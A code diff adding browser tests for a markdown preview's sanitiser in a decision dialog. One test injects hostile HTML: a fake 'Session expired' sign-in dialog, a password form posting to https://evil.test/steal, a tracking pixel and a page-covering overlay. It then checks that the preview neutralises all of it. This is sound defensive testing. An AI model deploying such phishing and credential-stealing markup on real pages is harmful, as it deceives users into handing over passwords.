@@ -128,6 +128,81 @@ describe('decision dialog', () => {
     await page.context().close()
   })
 
+  it('keeps a hostile body inside its panel and loads nothing from another origin', async () => {
+    const other = `http://corvane.test:${runtime.port}`
+    const hostile = [
+      '<dialog open><h2>Session expired</h2><p>Sign in again</p><form><input type="password"><button>Sign in</button></form></dialog>',
+      `<audio autoplay src="${other}/a.mp3"></audio>`,
+      `<video autoplay poster="${other}/poster.png"><source src="${other}/v.mp4"><track src="${other}/t.vtt"></video>`,
+      `![remote badge](${other}/badge.png)`,
+      `<img src="https://evil.test/pixel.png" alt="tracking pixel">`,
+      `<picture><source srcset="${other}/a.webp"><img src="${other}/a.png" alt="picture"></picture>`,
+      `<object data="${other}/x.swf"></object><embed src="${other}/x.swf">`,
+      `<table background="${other}/bg.png"><tr><td>cell</td></tr></table>`,
+      '<div style="position:fixed;inset:0;z-index:9999;background:red">covered</div>',
+      '<style>body { background: red }</style>',
+      '<form action="https://evil.test/steal"><input name="password"><button>Log in</button></form>',
+      '<details open><summary>more</summary>hidden until asked</details>',
+    ].join('\n\n')
+    await runtime.control('/__test/overrides', { method: 'GET', path: '/decisions/D-0001', status: 200, body: decision(hostile) })
+    const page = await openPage()
+    const elsewhere: string[] = []
+    page.on('request', (r) => {
+      if (!r.url().startsWith(runtime.origin)) elsewhere.push(r.url())
+    })
+    const before = await page.evaluate(() => [...document.body.children].map((el) => el.tagName + '#' + el.id))
+    await open(page, 'id', 'D-0001')
+    const preview = modal(page).getByTestId('markdown-preview')
+    await preview.waitFor()
+    await page.waitForLoadState('networkidle')
+    expect(await page.locator('dialog, audio, video, source, track, picture, object, embed, form, style:not(head style)').count()).toBe(0)
+    expect(await preview.locator('[open], [autoplay], [style], [background]').count()).toBe(0)
+    // Remote images show as what they stand for.
+    expect(await preview.locator('img').count()).toBe(0)
+    expect(await preview.getByRole('link', { name: 'remote badge' }).getAttribute('href')).toBe(`${other}/badge.png`)
+    expect(await preview.textContent()).toContain('tracking pixel')
+    // Everything drawn stays within the panel's width and in the flow of the text.
+    const escaped = await page.evaluate(() => {
+      const panel = document.querySelector('[data-testid="decision-modal"] [role="dialog"]')!.getBoundingClientRect()
+      const body = document.querySelector('[data-testid="markdown-preview"]')!
+      return [...body.querySelectorAll('*')]
+        .filter((el) => {
+          const r = el.getBoundingClientRect()
+          const position = getComputedStyle(el).position
+          return r.left < panel.left - 1 || r.right > panel.right + 1 || position === 'fixed' || position === 'absolute'
+        })
+        .map((el) => el.outerHTML.slice(0, 80))
+    })
+    expect(escaped).toEqual([])
+    expect(await page.evaluate(() => [...document.body.children].map((el) => el.tagName + '#' + el.id))).toEqual(before)
+    expect(elsewhere).toEqual([])
+    await screenshot(page, 'decision-dialog-hostile-1280')
+    await page.context().close()
+  })
+
+  it('shows 5,000 nested quotes as plain text under the reason', async () => {
+    await runtime.control('/__test/overrides', {
+      method: 'GET',
+      path: '/decisions/D-0001',
+      status: 200,
+      body: decision('>'.repeat(5000) + ' too deep'),
+    })
+    const page = await openPage()
+    const errors: string[] = []
+    page.on('pageerror', (e) => errors.push(e.message))
+    await open(page, 'id', 'D-0001')
+    const preview = modal(page).getByTestId('markdown-preview')
+    await preview.waitFor()
+    expect(await preview.getByTestId('markdown-plain-reason').textContent()).toBe(
+      'This text nests deeper than 32 levels, so it is shown as plain text.',
+    )
+    expect(await preview.locator('pre').textContent()).toBe('>'.repeat(5000) + ' too deep')
+    expect(await preview.locator('blockquote').count()).toBe(0)
+    expect(errors).toEqual([])
+    await screenshot(page, 'decision-dialog-nested-quotes-1280')
+    await page.context().close()
+  })
+
   it.each([
     [1280, 800],
     [560, 800],
